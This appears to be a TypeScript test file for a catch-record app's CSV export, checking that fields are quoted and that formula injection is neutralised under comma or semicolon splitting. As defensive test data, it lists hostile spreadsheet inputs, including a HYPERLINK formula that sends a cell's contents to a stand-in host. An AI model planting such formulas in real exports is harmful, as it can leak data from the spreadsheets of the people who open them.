/** `/catches.csv`: quoted text, and no formula cell whichever separator a spreadsheet splits by. */
import assert from 'node:assert/strict';
import { describe, test } from 'node:test';

import { csvField } from '../csv';
import { readCsv } from './csvReader';
import { postForm, signedInBackend, testFetch } from './helpers';

describe('a CSV field', () => {
  const fields: [string, unknown, string][] = [
    ['text, quoted', 'Elmina', '"Elmina"'],
    ['a number as it is', 187.5, '187.5'],
    ['no value as nothing', null, ''],
    ['a comma inside the quotes', 'GH, 1', '"GH, 1"'],
    ['quotes doubled', 'say "hi"', '"say ""hi"""'],
    ['a line break inside the quotes', 'GH\n1', '"GH\n1"'],
    ['surrounding spaces kept', ' GH ', '" GH "'],
    ['a formula shown, not run', '=HYPERLINK("x")', `"'=HYPERLINK(""x"")"`],
    ['a leading plus', '+1', `"'+1"`],
    ['a leading minus in text', '-1 cm', `"'-1 cm"`],
    ['a leading at sign', '@SUM(A1)', `"'@SUM(A1)"`],
    ['a leading tab', '\tGH', `"'\tGH"`],
    ['a leading carriage return', '\rGH', `"'\rGH"`],
    ['a formula after spaces', '  =1+2', `"'  =1+2"`],
    ['a formula after a quote', '"=1+2"', `"'""=1+2"""`],
    ['a formula after a semicolon', 'GH-1;=1+2;x', `"GH-1;'=1+2;x"`],
    ['a formula after a comma', 'GH,@x', `"GH,'@x"`],
    ['a formula after a line break', 'GH\r\n-2', `"GH\r\n'-2"`],
    ['a minus inside a piece stays', 'GH-WR-0451', '"GH-WR-0451"'],
    ['a separator without a formula stays', 'a;b,c', '"a;b,c"'],
  ];
  for (const [label, value, field] of fields) {
    test(label, () => assert.equal(csvField(value), field));
  }
});

describe('the CSV opened by a spreadsheet', () => {
  const backend = signedInBackend();
  const HOSTILE = [
    'GH-1;=1+2;x',
    '=HYPERLINK("http://x.example/?"&A1,"open")',
    'a,=1',
    'x;"=2+3";y',
    'x";=4;"',
    '; @SUM(A1)',
    'x;\t=5',
    'x,+6',
    'GH\r\n=7',
    '-8',
  ];
  const uuidOf = (i: number) => `7d3e${String(i).padStart(4, '0')}-1b2c-4d5e-8f90-a1b2c3d4e5f6`;

  test('with either separator shows no cell that starts a formula, and keeps every value', async () => {
    for (const [i, value] of HOSTILE.entries()) {
      const posted = await postForm(
        `${backend.server.api}/catch/${uuidOf(i)}/fleet`,
        [
          ['fleet_id', '2'],
          ['fleet_number', value],
        ],
        backend.token,
      );
      assert.equal(posted.status, 200, value);
    }
    const text = await (await testFetch(`${backend.server.origin}/catches.csv`)).text();
    assert.match(text, /^uuid,received_at,/, 'the header comes first, with no sep= line');

    for (const separator of [',', ';'] as const) {
      for (const row of readCsv(text, separator)) {
        for (const cell of row) {
          assert.doesNotMatch(cell, /^(?:[=+\-@\t\r]|[ "]+[=+\-@])/, `${separator}: ${cell}`);
        }
      }
    }

    // Read as written (commas), each value is there, behind its apostrophes.
    const [header, ...rows] = readCsv(text, ',');
    const vessel = header!.indexOf('vessel_number');
    const stored = new Map(rows.map((cells) => [cells[0], cells[vessel]]));
    for (const [i, value] of HOSTILE.entries()) {
      assert.equal(stored.get(uuidOf(i))?.replace(/'/g, ''), value.replace(/'/g, ''), value);
    }
  });
});
